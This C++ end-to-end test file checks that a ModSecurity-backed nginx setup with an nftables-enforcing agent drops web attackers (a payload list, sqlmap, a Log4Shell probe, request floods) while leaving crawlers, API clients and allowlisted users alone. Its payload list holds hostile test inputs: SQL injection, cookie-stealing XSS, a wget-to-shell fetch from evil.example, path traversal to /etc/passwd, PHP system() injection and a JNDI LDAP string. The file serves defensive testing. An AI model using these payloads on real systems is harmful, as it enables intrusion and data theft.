// Web attackers stopped, real users left alone, with real packets: nginx
// with ModSecurity and the Core Rule Set (the shipped snippet) listens in the
// server namespace of a NetworkPair, web-feed follows its logs into the real
// queues, and agent-host runs the module with --enforce nftables and its
// default decisions. An attacker and a user send their requests from the
// client namespace, one at a time; after each request ModSecurity refused,
// the test waits (generous deadline) for its web event to be recorded, so
// what counts is the number of requests answered, never how fast.
//
// Real tools too: sqlmap with its own user agent, and wget crawling a
// generated site; a flood and an API burst are sent at a pace (requests a
// second from threads of the test). Their verdicts are "dropped" or "never
// dropped" and the requests answered, waited for with generous deadlines;
// the times they take are recorded as the test's properties (first request
// in the access log to the moment its connections fail) for
// bench/web_decisions_figures.sh, never judged.
//
// The host uses the module's real queue names in /dev/shm (this folder holds
// USES_MODULE_QUEUES); each test makes its own namespaces, sandbox and nft
// table.
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "tests/e2e/network_pair.h"
#include "tests/support/host_sandbox.h"
#include "tests/support/queue_test_env.h"

namespace {

namespace fs = std::filesystem;
using e2e_test::kClientAddress;
using e2e_test::kSecondClientAddress;
using e2e_test::kServerAddress;
using e2e_test::kThirdClientAddress;
using e2e_test::NetworkPair;
using host_test::kAgentHost;
using host_test::ReadFile;

const std::string kNginx = "/usr/sbin/nginx";
const std::string kModSecurityModule = "/usr/lib/nginx/modules/ngx_http_modsecurity_module.so";
const std::string kShipped = std::string(FILTER_LOG_SOURCE_DIR) + "/feeds/web/nginx/";
const std::string kWebFeed = std::string(FILTER_LOG_BINARY_DIR) + "/web-feed";
const std::string kSqlmap = "/usr/bin/sqlmap";
const std::string kWget = "/usr/bin/wget";
// The site's port inside the server namespace (its own port space).
constexpr int kSitePort = 18080;
// The application behind the site's /api/cart (a server block without
// ModSecurity that answers any method), on the server namespace's loopback.
constexpr int kBackendPort = 18081;
// Once the watch saw a connection fail: the wait after which one that still
// does not complete is dropped (a connection that is not completes in
// microseconds between the namespaces).
constexpr int kDroppedWaitMs = 2000;

std::string Get(const std::string& target, const std::string& user_agent = "Mozilla/5.0 (X11)") {
  return "GET " + target + " HTTP/1.1\r\nHost: shop.example.test\r\nUser-Agent: " + user_agent +
         "\r\nAccept: text/html\r\nConnection: close\r\n\r\n";
}

int64_t WallMs() {
  return std::chrono::duration_cast<std::chrono::milliseconds>(
             std::chrono::system_clock::now().time_since_epoch())
      .count();
}

// A program the tests need: missing, the test fails saying where it comes from.
::testing::AssertionResult Installed(const std::string& program) {
  if (fs::exists(program)) return ::testing::AssertionSuccess();
  return ::testing::AssertionFailure()
         << program << " is missing: scripts/install-deps.sh installs it (Debian "
         << fs::path(program).filename().string() << ")";
}

// The requests of one client in nginx's access log (the shipped halvex_json
// format): their times ($msec) and statuses, in the log's order.
struct Answered {
  std::vector<int64_t> times_ms;
  std::vector<int> statuses;
  size_t size() const { return times_ms.size(); }
};

Answered AccessLogOf(const std::string& path, const std::string& ip) {
  Answered out;
  std::ifstream in(path);
  const std::string client = "{\"remote_addr\":\"" + ip + "\",";
  auto field = [](const std::string& line, const std::string& name) {
    const std::string key = "\"" + name + "\":\"";
    const size_t at = line.find(key);
    return at == std::string::npos
               ? std::string()
               : line.substr(at + key.size(), line.find('"', at + key.size()) - at - key.size());
  };
  for (std::string line; std::getline(in, line);) {
    if (line.compare(0, client.size(), client) != 0) continue;
    out.times_ms.push_back(static_cast<int64_t>(std::atof(field(line, "time").c_str()) * 1000));
    out.statuses.push_back(std::atoi(field(line, "status").c_str()));
  }
  return out;
}

// Watches one address from a thread of its own: a TCP connection to the
// pair's listener every few milliseconds until one fails, which is the
// moment the address is dropped. A try is given a quarter second; one that
// fails is confirmed by a try of kDroppedWaitMs, so that a connection only
// slow on a loaded machine is not taken for a drop.
class DropWatch {
 public:
  DropWatch(const NetworkPair& net, std::string source)
      : net_(net), source_(std::move(source)), thread_([this] { Watch(); }) {}
  ~DropWatch() {
    stop_ = true;
    thread_.join();
  }
  bool dropped() const { return dropped_at_ms_.load() != 0; }
  // The wall-clock time the first failed try began, in ms; 0 while none.
  int64_t dropped_at_ms() const { return dropped_at_ms_.load(); }

 private:
  void Watch() {
    while (!stop_) {
      const int64_t start = WallMs();
      if (!net_.Connects(source_, 250) && !net_.Connects(source_, kDroppedWaitMs)) {
        dropped_at_ms_ = start;
        return;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(2));
    }
  }
  const NetworkPair& net_;
  const std::string source_;
  std::atomic<bool> stop_{false};
  std::atomic<int64_t> dropped_at_ms_{0};
  std::thread thread_;
};

std::string Replaced(std::string text, const std::string& from, const std::string& to) {
  for (size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size())
    text.replace(at, from.size(), to);
  return text;
}

std::string Post(const std::string& target, const std::string& json,
                 const std::string& user_agent) {
  return "POST " + target + " HTTP/1.1\r\nHost: shop.example.test\r\nUser-Agent: " + user_agent +
         "\r\nContent-Type: application/json\r\nContent-Length: " + std::to_string(json.size()) +
         "\r\nConnection: close\r\n\r\n" + json;
}

// SQL injection, XSS, RCE, traversal, PHP injection, exploit signatures and
// scanner user agents, as a tool sends them at one site.
std::vector<std::string> PayloadList() {
  return {
      Get("/index.html?id=1%27%20union%20select%20password%20from%20users--"),
      Get("/index.html?id=1%27%20or%20%271%27%3D%271"),
      Get("/index.html?q=%3Cscript%3Ealert(document.cookie)%3C/script%3E"),
      Get("/index.html?cmd=%3Bwget%20http%3A%2F%2Fevil.example%2Fx.sh%20-O-%7Csh"),
      Get("/index.html?file=..%2F..%2F..%2F..%2Fwindows%2Fwin.ini"),
      Get("/index.html?x=%3C%3Fphp%20system(%24_GET%5B%27c%27%5D)%3B%20%3F%3E"),
      Get("/search.html?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"),
      Get("/index.html", "Nikto/2.1.6"),
      Get("/index.html", "${jndi:ldap://198.51.100.1/a}"),
      Get("/search.html?id=1%20union%20all%20select%20null,null--", "sqlmap/1.7.2#stable"),
  };
}

class WebDecisions : public ::testing::Test {
 protected:
  void SetUp() override {
    for (const std::string& file : {kNginx, kModSecurityModule, kWebFeed, kAgentHost})
      ASSERT_TRUE(fs::exists(file)) << file
                                    << " is missing (scripts/install-deps.sh installs nginx and "
                                       "ModSecurity; the build makes the programs)";
    ASSERT_TRUE(net_.ok()) << net_.error();
    host_test::RemoveQueues();
    for (const auto& [name, value] : box_.env()) setenv(name.c_str(), value.c_str(), 1);
    root_ = box_.root;
    site_ = root_ + "/nginx";
    table_ = "halvex_web_" + std::to_string(getpid());
    // bench/web_decisions_figures.sh: the tools at their own pace (sqlmap
    // without --delay, the payload list back to back), for the figures; the
    // verdicts on requests answered then depend on the machine's speed.
    own_pace_ = std::getenv("HALVEX_WEB_DECISIONS_OWN_PACE") != nullptr;
  }
  void TearDown() override {
    Stop(&feed_, SIGTERM);
    Stop(&host_, SIGTERM);
    const pid_t nginx = static_cast<pid_t>(std::atoi(ReadFile(site_ + "/nginx.pid").c_str()));
    if (nginx > 0) kill(nginx, SIGTERM);
    if (HasFailure()) {
      std::fprintf(stderr, "host:\n%s\nweb-feed:\n%s\nnginx:\n%s\ndecisions:\n%s\nblocks:\n%s",
                   ReadFile(root_ + "/host.err").c_str(), ReadFile(root_ + "/feed.err").c_str(),
                   ReadFile(site_ + "/logs/error.log").c_str(), Command({"decisions"}).c_str(),
                   Command({"blocks", "--all"}).c_str());
    }
    host_test::RemoveQueues();
  }

  // nginx on the server address, web-feed following its logs, agent-host
  // enforcing with `more`; then a warm-up from the server's own address
  // (never blocked) until web-feed is seen to pass on what nginx logs.
  void StartSite(std::vector<std::string> more) {
    WriteSite();
    for (const char* log : {"halvex-modsec-audit.json", "halvex-access.json"})
      std::ofstream(site_ + "/logs/" + log);
    ASSERT_EQ(NetworkPair::Run(net_.server(),
                               {kNginx, "-p", site_, "-c", site_ + "/nginx.conf", "-e",
                                site_ + "/logs/error.log"},
                               root_ + "/nginx.out"),
              0)
        << ReadFile(root_ + "/nginx.out") << ReadFile(site_ + "/logs/error.log");
    std::vector<std::string> argv =
        host_test::HostArgs(box_, {"--enforce", "nftables", "--nft-table", table_});
    argv.insert(argv.end(), more.begin(), more.end());
    host_ = NetworkPair::Start(net_.server(), argv, root_ + "/host.out", root_ + "/host.err");
    ASSERT_GT(host_, 0);
    ASSERT_TRUE(transport_test::WaitFor(
        [&] { return ReadFile(root_ + "/host.err").find("init returned") != std::string::npos; },
        20))
        << "agent-host did not start";
    feed_ = NetworkPair::Start(net_.server(),
                               {kWebFeed, "--config", box_.config, "--modsec-log",
                                site_ + "/logs/halvex-modsec-audit.json", "--access-log",
                                site_ + "/logs/halvex-access.json", "--state-dir", root_ + "/state",
                                "--poll-interval", "20", "--log-level", "info"},
                               root_ + "/feed.out", root_ + "/feed.err");
    ASSERT_GT(feed_, 0);
    bool seen = false;
    for (int i = 0; i < 30 && !seen; ++i) {
      ASSERT_EQ(net_.HttpStatus(kServerAddress, kSitePort, PayloadList()[0]), 403);
      seen = transport_test::WaitFor([&] { return WebEvents("") > 0; }, 1);
    }
    ASSERT_TRUE(seen) << "no web event reached the host";
    events_ = WebEvents("");
  }

  void WriteSite() {
    for (const char* dir : {"/html", "/logs", "/tmp"}) fs::create_directories(site_ + dir);
    std::ofstream(site_ + "/html/index.html") << "<html>home</html>\n";
    std::ofstream(site_ + "/html/search.html") << "<html>search</html>\n";
    std::ofstream(site_ + "/site.conf") << Replaced(
        Replaced(ReadFile(kShipped + "halvex-web-feed.conf"), "/var/log/nginx/", site_ + "/logs/"),
        "/etc/halvex/nginx/modsecurity.conf", site_ + "/modsecurity.conf");
    std::ofstream(site_ + "/modsecurity.conf")
        << Replaced(ReadFile(kShipped + "modsecurity.conf"), "/var/log/nginx/", site_ + "/logs/");
    const std::string& p = site_;
    std::ofstream(site_ + "/nginx.conf")
        << "load_module " << kModSecurityModule << ";\npid " << p << "/nginx.pid;\n"
        << "user root root;\nworker_processes 1;\nevents { worker_connections 64; }\nhttp {\n"
        << "  client_body_temp_path " << p << "/tmp/body; proxy_temp_path " << p << "/tmp/proxy;\n"
        << "  fastcgi_temp_path " << p << "/tmp/fcgi; uwsgi_temp_path " << p << "/tmp/uwsgi;\n"
        << "  scgi_temp_path " << p << "/tmp/scgi;\n  include " << p << "/site.conf;\n"
        << "  server { listen " << kServerAddress << ":" << kSitePort << "; root " << p
        << "/html;\n    location /api/cart { proxy_pass http://127.0.0.1:" << kBackendPort
        << "; } }\n"
        << "  server { listen 127.0.0.1:" << kBackendPort << "; modsecurity off; access_log off;\n"
        << "    location / { default_type application/json; return 200 '{\"ok\":true}'; } }\n}\n";
  }

  // A site of `pages` pages for a crawler below /catalog/: an index, 20
  // categories and items, every link with a query string. Returns the
  // index's URL path.
  std::string WriteCatalog(int pages) {
    fs::create_directories(site_ + "/html/catalog");
    const int categories = 20;
    std::vector<std::string> links[categories + 1];  // [categories]: the index's
    const int items = pages - 1 - categories;
    const int per_category = (items + categories - 1) / categories;
    int made = 1 + categories;
    for (int c = 0; c < categories; ++c) {
      links[categories].push_back("c" + std::to_string(c) + ".html?sort=name&view=grid");
      for (int i = 0; i < per_category && made < pages; ++i, ++made) {
        const std::string item = "item-" + std::to_string(c) + "-" + std::to_string(i);
        links[c].push_back(item + ".html?id=" + std::to_string(c * 1000 + i) +
                           "&colour=red&size=42&ref=c" + std::to_string(c));
        std::ofstream(site_ + "/html/catalog/" + item + ".html")
            << "<html><body><h1>" << item << "</h1><a href=\"c" << c
            << ".html?sort=name&amp;view=grid\">back</a> <a href=\"index.html\">home</a>"
            << "</body></html>\n";
      }
    }
    for (int c = 0; c <= categories; ++c) {
      std::ofstream page(site_ + "/html/catalog/" +
                         (c == categories ? std::string("index") : "c" + std::to_string(c)) +
                         ".html");
      page << "<html><body>";
      for (const std::string& link : links[c])
        page << "<a href=\"" << Replaced(link, "&", "&amp;") << "\">" << link << "</a>\n";
      page << "<a href=\"index.html\">home</a></body></html>\n";
    }
    return "/catalog/index.html";
  }

  // Runs a program in the client namespace and waits for it; one that has
  // not ended after `seconds` is killed (a hang). Its exit status, -1 when
  // it did not end by itself.
  int RunClient(const std::vector<std::string>& argv, const std::string& name, int seconds = 120) {
    const pid_t pid = NetworkPair::Start(net_.client(), argv, root_ + "/" + name + ".out",
                                         root_ + "/" + name + ".out");
    if (pid <= 0) return -1;
    int status = 0;
    const bool ended =
        transport_test::WaitFor([&] { return waitpid(pid, &status, WNOHANG) == pid; }, seconds);
    if (!ended) {
      kill(pid, SIGKILL);
      waitpid(pid, &status, 0);
      return -1;
    }
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
  }

  // Sends `count` requests (`request(i)`) from `source`, the i-th at
  // start + i / rate, from `threads` threads; with `until_dropped` no
  // further request is sent once one went unanswered. The status of each
  // (0: unanswered, -1: not sent).
  std::vector<int> Paced(const std::string& source, int count, double rate,
                         const std::function<std::string(int)>& request, bool until_dropped,
                         int threads = 4) {
    std::vector<int> status(static_cast<size_t>(count), -1);
    std::atomic<int> next{0};
    std::atomic<bool> dropped{false};
    const auto start = std::chrono::steady_clock::now();
    std::vector<std::thread> workers;
    for (int t = 0; t < threads; ++t) {
      workers.emplace_back([&] {
        for (int i; (i = next++) < count && !(until_dropped && dropped);) {
          std::this_thread::sleep_until(start + std::chrono::duration<double>(i / rate));
          const std::string text = request(i);
          status[static_cast<size_t>(i)] = net_.HttpStatus(source, kSitePort, text);
          if (status[static_cast<size_t>(i)] == 0) dropped = true;
        }
      });
    }
    for (std::thread& worker : workers) worker.join();
    return status;
  }

  // Waits until web-feed has read the whole access log and the host has
  // recorded a refusal sent after that: whatever web-feed and the host's
  // decisions make of the traffic before is then in the database.
  void Settle() {
    const std::string log = site_ + "/logs/halvex-access.json";
    const auto size = fs::file_size(log);
    EXPECT_TRUE(transport_test::WaitFor(
        [&] {
          for (const auto& entry : fs::directory_iterator(root_ + "/state")) {
            if (entry.path().filename().string().find("halvex-access.json") == std::string::npos)
              continue;
            std::istringstream position(ReadFile(entry.path().string()));
            uint64_t device = 0, inode = 0, offset = 0;
            if (position >> device >> inode >> offset && offset >= size) return true;
          }
          return false;
        },
        20))
        << "web-feed did not read the access log to its end";
    const size_t before = WebEvents(kServerAddress);
    EXPECT_EQ(net_.HttpStatus(kServerAddress, kSitePort, PayloadList()[0]), 403);
    EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents(kServerAddress) > before; }, 20))
        << "the host did not record a refusal from the server's own address";
  }

  // The decisions and active blocks that name `ip`, as the commands print
  // them.
  std::string DecisionsOf(const std::string& ip) { return LinesWith(Command({"decisions"}), ip); }
  std::string BlocksOf(const std::string& ip) { return LinesWith(Command({"blocks"}), ip); }
  static std::string LinesWith(const std::string& text, const std::string& ip) {
    std::istringstream in(text);
    std::string out;
    for (std::string line; std::getline(in, line);)
      if ((line + " ").find(" " + ip + " ") != std::string::npos) out += line + "\n";
    return out;
  }

  // A figure of the run, for bench/web_decisions_figures.sh (never judged).
  void Figure(const std::string& name, int64_t value) {
    RecordProperty(name, std::to_string(value));
    std::printf("figure %s %lld\n", name.c_str(), static_cast<long long>(value));
  }

  // The figures of an attacker's run: from its first request in the access
  // log to the moment its connections failed, and its requests answered.
  void DropFigures(const std::string& name, const std::string& ip, const DropWatch& watch) {
    const Answered answered = AccessLogOf(site_ + "/logs/halvex-access.json", ip);
    if (answered.size() == 0 || !watch.dropped()) return;
    Figure(name + "_drop_ms", watch.dropped_at_ms() - answered.times_ms.front());
    Figure(name + "_answered", static_cast<int64_t>(answered.size()));
  }

  static void Stop(pid_t* pid, int signal) {
    if (*pid <= 0) return;
    kill(*pid, signal);
    int status = 0;
    waitpid(*pid, &status, 0);
    *pid = -1;
  }

  // Web events recorded from `ip` ("": all), of `type` when it is not -1.
  size_t WebEvents(const std::string& ip, int64_t type = -1) {
    if (!fs::exists(box_.db)) return 0;
    const std::vector<host_test::DbRow> rows = host_test::ReadDatabase(box_.db);
    size_t n = 0;
    for (const host_test::DbRow* row : host_test::RowsOf(rows, "web_events"))
      n += (ip.empty() || row->text.at("ip") == ip) && (type < 0 || row->number.at("type") == type)
               ? 1
               : 0;
    return n;
  }

  // One request from `source`; when ModSecurity refused it, waits until its
  // web event is recorded. The status, 0 when nothing answered.
  int Send(const std::string& source, const std::string& request) {
    const int status = net_.HttpStatus(source, kSitePort, request);
    if (status == 403) {
      ++events_;
      EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents("") >= events_; }, 20))
          << "no web event for " << request;
    }
    return status;
  }

  std::string Command(std::vector<std::string> args) {
    std::vector<std::string> argv = {kAgentHost};
    argv.insert(argv.end(), args.begin(), args.end());
    argv.insert(argv.end(), {"--db", box_.db});
    const std::string log = root_ + "/command.out";
    fs::remove(log);
    NetworkPair::Run(net_.server(), argv, log);
    return ReadFile(log);
  }

  NetworkPair net_;
  host_test::Sandbox box_;
  std::string root_, site_, table_;
  pid_t host_ = -1, feed_ = -1;
  size_t events_ = 0;
  bool own_pace_ = false;
};

TEST_F(WebDecisions, PayloadListIsDroppedWithinTenRequestsAndUsersNeverAre) {
  StartSite({});
  ASSERT_TRUE(net_.Connects(kSecondClientAddress));

  // A user: a crawl over pages with query strings, then an API burst in
  // which ModSecurity refuses a few texts, again and again at one form.
  int user_answered = 0, user_refused = 0, user_sent = 0;
  for (int i = 0; i < 60; ++i, ++user_sent) {
    const int status =
        Send(kSecondClientAddress, Get("/search.html?q=shoes+size+" + std::to_string(i) +
                                       "&page=" + std::to_string(i % 7) + "&sort=price"));
    user_answered += status != 0 ? 1 : 0;
  }
  const char* texts[] = {"50%25+off",       "ls+-la+tutorial",   "java+%24%7Bversion%7D",
                         "red+shoes",       "select+a+size",     "1%27+or+%271%27%3D%271",
                         "winter+boots+42", "cheap+and+cheerful"};
  for (int i = 0; i < 120; ++i, ++user_sent) {
    const int status = Send(kSecondClientAddress, Get(std::string("/search.html?q=") +
                                                      texts[i % (sizeof texts / sizeof *texts)]));
    user_answered += status != 0 ? 1 : 0;
    user_refused += status == 403 ? 1 : 0;
  }
  EXPECT_EQ(user_answered, user_sent) << "the user was dropped";
  EXPECT_GT(user_refused, 0) << "the burst is meant to hold refusals";
  EXPECT_TRUE(net_.Connects(kSecondClientAddress));

  // The attacker: every request answered until it is dropped.
  int answered = 0;
  bool dropped = false;
  {
    DropWatch watch(net_, kClientAddress);
    for (const std::string& request : PayloadList()) {
      if ((own_pace_ ? net_.HttpStatus(kClientAddress, kSitePort, request)
                     : Send(kClientAddress, request)) == 0)
        break;
      ++answered;
    }
    dropped = transport_test::WaitFor([&] { return watch.dropped(); }, 20);
    DropFigures("payloads", kClientAddress, watch);
  }
  EXPECT_GE(answered, 1);
  EXPECT_LE(answered, 10) << "the payload list was answered in full";
  EXPECT_TRUE(dropped) << "the attacker was not dropped";
  EXPECT_FALSE(net_.Connects(kClientAddress, kDroppedWaitMs))
      << "packets from the attacker still arrive";
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the user is dropped too";

  const std::string decisions = Command({"decisions"});
  EXPECT_NE(decisions.find(std::string(" ") + kClientAddress + " "), std::string::npos)
      << decisions;
  EXPECT_NE(decisions.find("-> blocked"), std::string::npos) << decisions;
  EXPECT_EQ(decisions.find(kSecondClientAddress), std::string::npos) << decisions;
  const std::string blocks = Command({"blocks"});
  EXPECT_NE(blocks.find(kClientAddress), std::string::npos) << blocks;
  EXPECT_NE(blocks.find("remark: decision "), std::string::npos) << blocks;
  EXPECT_EQ(blocks.find(kSecondClientAddress), std::string::npos) << blocks;
}

TEST_F(WebDecisions, AllowlistedAddressIsNeverDropped) {
  StartSite({"--allow", std::string(kClientAddress) + "/32"});
  int answered = 0;
  for (const std::string& request : PayloadList()) answered += Send(kClientAddress, request) != 0;
  EXPECT_EQ(answered, static_cast<int>(PayloadList().size()));
  EXPECT_GE(WebEvents(kClientAddress), PayloadList().size() - 2) << "the attacks were seen";
  EXPECT_TRUE(net_.Connects(kClientAddress));
  EXPECT_EQ(Command({"decisions"}), "no decisions\n");
  EXPECT_EQ(Command({"blocks"}), "no active blocks\n");
}

// A real scanner, a probe and a real crawler at one site: sqlmap with its
// own user agent is dropped within its first requests, a Log4Shell user
// agent at its request; wget crawling 500 pages whose links carry query
// strings gets every page and is never dropped.
TEST_F(WebDecisions, ScannersAreDroppedAtTheirFirstRequestsAndACrawlerNeverIs) {
  ASSERT_TRUE(Installed(kSqlmap));
  ASSERT_TRUE(Installed(kWget));
  StartSite({});
  const std::string site =
      "http://" + std::string(kServerAddress) + ":" + std::to_string(kSitePort);
  const std::string access_log = site_ + "/logs/halvex-access.json";
  constexpr size_t kPages = 500;
  const std::string catalog = WriteCatalog(static_cast<int>(kPages));

  const int crawl = RunClient(
      {kWget, "--bind-address=" + std::string(kSecondClientAddress), "-r", "-l", "inf", "-e",
       "robots=off", "--tries=1", "--timeout=10", "-nv", "-P", root_ + "/crawl", site + catalog},
      "wget");
  EXPECT_EQ(crawl, 0) << "wget failed:\n" << ReadFile(root_ + "/wget.out");
  const Answered crawled = AccessLogOf(access_log, kSecondClientAddress);
  EXPECT_EQ(crawled.size(), kPages) << ReadFile(root_ + "/wget.out");
  EXPECT_EQ(static_cast<size_t>(std::count(crawled.statuses.begin(), crawled.statuses.end(), 200)),
            crawled.size())
      << "pages of the crawl were refused";
  Settle();
  EXPECT_EQ(DecisionsOf(kSecondClientAddress), "");
  EXPECT_EQ(BlocksOf(kSecondClientAddress), "");
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the crawler is dropped";
  Figure("crawler_answered", static_cast<int64_t>(crawled.size()));

  // sqlmap at one request a second (its --delay), so that "at most ten
  // answered" means "dropped within some ten seconds", not a race with its
  // own pace (which is 100 requests a second after its first two).
  ASSERT_TRUE(net_.Connects(kClientAddress));
  DropWatch watch(net_, kClientAddress);
  std::vector<std::string> sqlmap = {"env",
                                     "HOME=" + root_,
                                     kSqlmap,
                                     "-u",
                                     site + "/search.html?id=1",
                                     "--batch",
                                     "--level=1",
                                     "--risk=1",
                                     "--timeout=3",
                                     "--retries=0",
                                     "--flush-session",
                                     "--disable-coloring",
                                     "--output-dir=" + root_ + "/sqlmap"};
  if (!own_pace_) sqlmap.push_back("--delay=1");
  pid_t tool =
      NetworkPair::Start(net_.client(), sqlmap, root_ + "/sqlmap.out", root_ + "/sqlmap.out");
  ASSERT_GT(tool, 0);
  EXPECT_TRUE(transport_test::WaitFor([&] { return watch.dropped(); }, 30))
      << "sqlmap's address was not dropped:\n"
      << ReadFile(root_ + "/sqlmap.out");
  Stop(&tool, SIGKILL);
  const Answered answered = AccessLogOf(access_log, kClientAddress);
  EXPECT_GE(answered.size(), 1u) << "no request of sqlmap reached nginx:\n"
                                 << ReadFile(root_ + "/sqlmap.out");
  EXPECT_LE(answered.size(), 10u) << "sqlmap went on being answered";
  EXPECT_FALSE(net_.Connects(kClientAddress, kDroppedWaitMs)) << "packets from sqlmap still arrive";
  DropFigures("sqlmap", kClientAddress, watch);

  const std::string decided = DecisionsOf(kClientAddress);
  EXPECT_NE(decided.find(" scanner (score "), std::string::npos) << decided;
  EXPECT_NE(decided.find("-> blocked"), std::string::npos) << decided;
  EXPECT_NE(BlocksOf(kClientAddress), "");

  // One request with a Log4Shell user agent.
  {
    ASSERT_TRUE(net_.Connects(kThirdClientAddress));
    DropWatch probe(net_, kThirdClientAddress);
    EXPECT_EQ(net_.HttpStatus(kThirdClientAddress, kSitePort,
                              Get("/index.html", "${jndi:ldap://198.51.100.1:1389/a}")),
              403);
    EXPECT_TRUE(transport_test::WaitFor([&] { return probe.dropped(); }, 30))
        << "the Log4Shell probe's address was not dropped";
    EXPECT_FALSE(net_.Connects(kThirdClientAddress, kDroppedWaitMs));
    EXPECT_NE(DecisionsOf(kThirdClientAddress).find(" exploit (score "), std::string::npos)
        << Command({"decisions"});
    DropFigures("log4shell", kThirdClientAddress, probe);
  }
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the crawler is dropped too";
}

// Requests at a pace from one address: floods (600 and 750 a second) cross
// web-feed's CC limit and are dropped through its class-0 record; an API
// burst (150 a second, a few texts CRS refuses) never is.
TEST_F(WebDecisions, FloodIsDroppedAndAnApiBurstNeverIs) {
  StartSite({});
  fs::create_directories(site_ + "/html/api");
  std::ofstream(site_ + "/html/api/products.json") << "{\"products\":[]}\n";

  // Searches in the query string and cart notes in JSON bodies, every tenth
  // with a text CRS may refuse.
  const std::vector<std::string> refused_texts = {"50% off", "ls -la tutorial", "java ${version}"};
  const std::vector<int> burst = Paced(
      kSecondClientAddress, 300, 150,
      [&](int i) {
        const std::string text = i % 10 == 7 ? refused_texts[static_cast<size_t>(i / 10) % 3]
                                             : "red shoes size " + std::to_string(36 + i % 12);
        if (i % 2 == 0)
          return Get("/api/products.json?q=" + Replaced(Replaced(text, "%", "%25"), " ", "+") +
                         "&page=" + std::to_string(i % 9) + "&sort=price",
                     "shop-app/2.4 (Android 14)");
        return Post("/api/cart", "{\"item\":" + std::to_string(i) + ",\"note\":\"" + text + "\"}",
                    "shop-app/2.4 (Android 14)");
      },
      false);
  const auto refused = std::count(burst.begin(), burst.end(), 403);
  EXPECT_EQ(std::count(burst.begin(), burst.end(), 0), 0) << "the API burst was dropped";
  EXPECT_EQ(std::count(burst.begin(), burst.end(), 200) + refused, 300);
  EXPECT_GT(refused, 0) << "the burst is meant to hold refusals";
  Settle();
  EXPECT_EQ(WebEvents(kSecondClientAddress), static_cast<size_t>(refused));
  EXPECT_EQ(DecisionsOf(kSecondClientAddress), "");
  EXPECT_EQ(BlocksOf(kSecondClientAddress), "");
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the API client is dropped";
  Figure("burst_refused", refused);

  // Floods at a pace, each from an address of its own: one URL, and one
  // query string after the other.
  struct Flood {
    std::string name;
    std::string source;
    double rate;
    std::function<std::string(int)> request;
  };
  const Flood floods[] = {
      {"flood", kClientAddress, 600, [](int) { return Get("/index.html"); }},
      {"distinct_flood", kThirdClientAddress, 750,
       [](int i) { return Get("/search.html?q=item+" + std::to_string(i) + "&sort=price"); }},
  };
  for (const Flood& flood : floods) {
    SCOPED_TRACE(flood.name);
    ASSERT_TRUE(net_.Connects(flood.source));
    DropWatch watch(net_, flood.source);
    const std::vector<int> sent = Paced(flood.source, 3000, flood.rate, flood.request, true);
    EXPECT_TRUE(transport_test::WaitFor([&] { return watch.dropped(); }, 30))
        << "the flood's address was not dropped";
    EXPECT_FALSE(net_.Connects(flood.source, kDroppedWaitMs))
        << "packets from the flood still arrive";
    EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents(flood.source, 0) == 1; }, 20))
        << "no CC event for the flood";
    const std::string decided = DecisionsOf(flood.source);
    EXPECT_NE(decided.find(" cc (score "), std::string::npos) << decided;
    EXPECT_NE(decided.find("-> blocked"), std::string::npos) << decided;
    EXPECT_NE(BlocksOf(flood.source), "");
    DropFigures(flood.name, flood.source, watch);
    Figure(flood.name + "_sent",
           static_cast<int64_t>(sent.size()) - std::count(sent.begin(), sent.end(), -1));
  }
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the API client is dropped too";
}

}  // namespace
